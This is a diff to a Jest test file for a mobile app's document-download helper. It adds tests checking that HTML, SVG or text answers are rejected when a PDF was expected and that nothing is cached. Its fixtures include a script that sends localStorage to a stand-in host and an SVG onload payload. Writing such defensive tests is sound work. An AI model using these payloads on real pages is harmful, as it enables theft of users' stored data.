@@ -1,5 +1,5 @@
 import { files } from '@korvo/components-mobile';
-import { resetFakeDownloads, setFakeDownload } from '../../../../../jest/mocks/react-native-blob-util';
+import { cachedFiles, resetFakeDownloads, setFakeDownload } from '../../../../../jest/mocks/react-native-blob-util';
 import { downloadDocument } from '..';
 
 const URL = 'https://files.example.com/files/exports/1.pdf';
@@ -30,6 +30,21 @@ describe('downloadDocument', () => {
     const result = await downloadDocument({ name: 'statement', url, ext: 'pdf' });
     expect(result.path).toBeNull();
     expect(JSON.parse(result.error ?? '')).toEqual({ name: 'DownloadError', message });
+  });
+
+  it.each([
+    ['a page', 'text/html', '<html><script>fetch("https://x.example/?" + localStorage)</script></html>'],
+    ['a drawing', 'image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"></svg>'],
+    ['plain text', 'text/plain', 'Invoice 42'],
+  ])('keeps nothing when the service answers %s for the PDF', async (_case, type, body) => {
+    setFakeDownload(URL, { headers: { 'content-type': type }, body });
+    const result = await downloadDocument({ name: 'Export - 1 June', url: URL, ext: 'pdf' });
+    expect(result.path).toBeNull();
+    expect(JSON.parse(result.error ?? '')).toEqual({
+      name: 'DownloadError',
+      message: 'The file is not a PDF document',
+    });
+    expect(cachedFiles()).toEqual([]);
   });
 
   it('never rejects, whatever the failure', async () => {
